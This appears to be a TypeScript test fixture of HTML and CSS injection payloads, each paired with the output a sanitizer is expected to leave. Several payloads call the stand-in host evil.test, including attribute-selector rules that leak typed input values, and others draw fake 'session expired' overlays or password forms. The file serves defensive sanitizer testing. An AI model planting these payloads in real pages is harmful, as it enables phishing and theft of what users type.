// Markup that tries to style the app from a text: sheets that cover it, fetch from another host or
// read what the fan types, and inline styles that do the same. Each with what the cleaner leaves
// and the text that is then drawn.
export interface StyleAttack {
  name: string;
  html: string;
  cleaned: string;
  text: string;
}

export const STYLE_ATTACKS: readonly StyleAttack[] = [
  {
    name: 'a style sheet that covers the app with a fake sheet',
    html: '<style>body::after{content:"Session expired, call 000";position:fixed;inset:0;z-index:99999}</style><p>News</p>',
    cleaned: '<p>News</p>',
    text: 'News',
  },
  {
    name: "a style sheet that imports another host's sheet",
    html: '<style>@import url("https://evil.test/a.css");</style><p>News</p>',
    cleaned: '<p>News</p>',
    text: 'News',
  },
  {
    name: 'attribute-selector rules that send typed text away',
    html:
      '<style>input[value$="a"]{background-image:url(https://evil.test/?a)}' +
      'input[value$="b"]{background-image:url(https://evil.test/?b)}</style><p>News</p>',
    cleaned: '<p>News</p>',
    text: 'News',
  },
  {
    name: 'a style sheet inside a drawing',
    html: '<svg><style>*{display:none}</style></svg><p>News</p>',
    cleaned: '<p>News</p>',
    text: 'News',
  },
  {
    name: 'a linked style sheet',
    html: '<link rel="stylesheet" href="https://evil.test/a.css"><p>News</p>',
    cleaned: '<p>News</p>',
    text: 'News',
  },
  {
    name: 'an inline style that fetches from another host',
    html: '<p style="background-image:url(https://evil.test/p.png);color:red">News</p>',
    cleaned: '<p style="color:red">News</p>',
    text: 'News',
  },
  {
    name: 'an inline style that imports',
    html: '<p style="@import \'https://evil.test/a.css\';color:red">News</p>',
    cleaned: '<p style="color:red">News</p>',
    text: 'News',
  },
  {
    name: 'a drawn property whose value fetches',
    html: '<p style="background-color:image-set(\'https://evil.test/p.png\' 1x);color:rgb(204, 18, 45)">News</p>',
    cleaned: '<p style="color:rgb(204, 18, 45)">News</p>',
    text: 'News',
  },
  {
    name: 'a fetching value written escaped',
    html: '<p style="background-color:u\\72l(https://evil.test/p.png)">News</p>',
    cleaned: '<p>News</p>',
    text: 'News',
  },
  {
    name: 'an inline style that lays a sheet over the app',
    html: '<div style="position:fixed;inset:0;z-index:99999;background-color:#fff">Session expired</div>',
    cleaned: '<div style="background-color:#fff">Session expired</div>',
    text: 'Session expired',
  },
  {
    name: 'a form that asks for the password',
    html: '<form><input type="password" name="p"><button>Go</button></form><p>News</p>',
    cleaned: 'Go<p>News</p>',
    text: 'GoNews',
  },
];
